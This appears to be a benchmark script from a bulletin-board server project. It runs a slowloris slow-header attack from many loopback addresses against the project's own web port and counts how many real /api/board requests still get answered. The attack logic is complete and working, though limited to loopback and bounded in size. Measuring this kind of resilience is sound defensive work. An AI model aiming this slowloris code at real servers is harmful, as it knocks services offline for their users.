#!/usr/bin/python3
"""slowloris: the slow-request attack on a running board's web port, measured.

Connections from many loopback addresses (127.0.0.2, 127.0.0.3, ...) each start a request for
/api/board and then trickle its header a few bytes at a time, never ending it, and call again at
once whenever the board closes them. After a warm-up a caller from 127.0.0.1 asks for
/api/board again and again, as the board page does, and counts the answers it gets. Reports
what the attack held and how many of the real requests were answered, and how fast. Loopback
only; bounded in connections and time. Run on demand, for example:

    build/bin/bbshost serve DIR --listen 127.0.0.1:0 --web 127.0.0.1:8424 --no-ssh &
    bench/server/slowloris.py --port 8424
"""
import argparse
import asyncio
import resource
import statistics
import time

REQUEST_START = b"GET /api/board HTTP/1.1\r\nHost: 127.0.0.1\r\n"
TRICKLE = b"X-Slow: a\r\n"  # sent a byte at a time, never followed by the empty line
REAL_REQUEST = b"GET /api/board HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n"
TURNED_AWAY = 0.1  # a connection closed this soon after it opened was refused, not dropped


class Attack:
    def __init__(self, port, hosts, per_host, pause):
        self.port = port
        self.slots = [f"127.0.0.{2 + h}" for h in range(hosts) for _ in range(per_host)]
        self.pause = pause  # seconds between the bytes of a trickle
        self.open = 0  # connections open now
        self.most_open = 0
        self.calls = 0
        self.turned_away = 0  # closed by the board at once
        self.dropped = 0  # held a while, then closed by the board
        self.stopping = False

    async def slot(self, address):
        while not self.stopping:
            opened = None
            try:
                reader, writer = await asyncio.open_connection(
                    "127.0.0.1", self.port, local_addr=(address, 0))
                opened = time.monotonic()
                self.calls += 1
                self.open += 1
                self.most_open = max(self.most_open, self.open)
                writer.write(REQUEST_START)
                at = 0
                while not self.stopping:
                    writer.write(TRICKLE[at:at + 1])
                    at = (at + 1) % len(TRICKLE)
                    try:
                        if await asyncio.wait_for(reader.read(4096), self.pause) == b"":
                            break  # the board closed the connection
                    except asyncio.TimeoutError:
                        pass
                writer.close()
            except (OSError, asyncio.TimeoutError):
                pass
            if opened is not None:
                self.open -= 1
            if self.stopping:
                break
            if opened is None or time.monotonic() - opened < TURNED_AWAY:
                self.turned_away += 1
                await asyncio.sleep(0.05)  # calls again at once, but not in a busy loop
            else:
                self.dropped += 1


async def real_request(port, patience):
    """Seconds to a complete 200 answer, or None when the board gave none."""
    started = time.monotonic()
    try:
        reader, writer = await asyncio.wait_for(
            asyncio.open_connection("127.0.0.1", port, local_addr=("127.0.0.1", 0)), patience)
        writer.write(REAL_REQUEST)
        answer = await asyncio.wait_for(reader.read(), patience)  # until the board closes
        writer.close()
    except (OSError, asyncio.TimeoutError):
        return None
    if not answer.startswith(b"HTTP/1.1 200 ") or b'"board"' not in answer:
        return None
    return time.monotonic() - started


async def run(o):
    attack = Attack(o.port, o.hosts, o.per_host, o.pause)
    slots = [asyncio.create_task(attack.slot(a)) for a in attack.slots]
    await asyncio.sleep(o.warm_up)
    open_at_start = attack.open
    answered = []
    for _ in range(o.requests):
        seconds = await real_request(o.port, o.patience)
        if seconds is not None:
            answered.append(seconds)
        await asyncio.sleep(o.interval)
    open_at_end = attack.open
    attack.stopping = True
    await asyncio.wait(slots, timeout=o.pause + 3)
    for task in slots:
        task.cancel()

    print(f"attack: {len(attack.slots)} trickling slots from {o.hosts} addresses, "
          f"{attack.calls} calls, {attack.turned_away} turned away at once, "
          f"{attack.dropped} dropped after a while")
    print(f"attack connections open: {open_at_start} when the real requests began, "
          f"{open_at_end} when they ended, {attack.most_open} at most")
    print(f"real GET /api/board from 127.0.0.1: {len(answered)} of {o.requests} answered")
    if answered:
        ms = sorted(1000 * s for s in answered)
        print(f"answered in: median {statistics.median(ms):.1f} ms, max {ms[-1]:.1f} ms")
    return 0 if len(answered) == o.requests else 1


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--port", type=int, default=8023)
    parser.add_argument("--hosts", type=int, default=40, help="attacking addresses (127.0.0.2..)")
    parser.add_argument("--per-host", type=int, default=16, help="connections per address")
    parser.add_argument("--pause", type=float, default=1.0, help="seconds between trickled bytes")
    parser.add_argument("--warm-up", type=float, default=5, help="seconds before the real requests")
    parser.add_argument("--requests", type=int, default=35, help="real requests, one at a time")
    parser.add_argument("--interval", type=float, default=0.2, help="seconds between them")
    parser.add_argument("--patience", type=float, default=5, help="seconds a real request waits")
    o = parser.parse_args()
    if not 1 <= o.hosts <= 250 or not 1 <= o.per_host <= 64 or not 1 <= o.requests <= 1000:
        parser.error("--hosts 1..250, --per-host 1..64, --requests 1..1000")
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    needed = o.hosts * o.per_host + 64
    if soft < needed:
        resource.setrlimit(resource.RLIMIT_NOFILE, (min(needed, hard), hard))
    return asyncio.run(run(o))


if __name__ == "__main__":
    raise SystemExit(main())
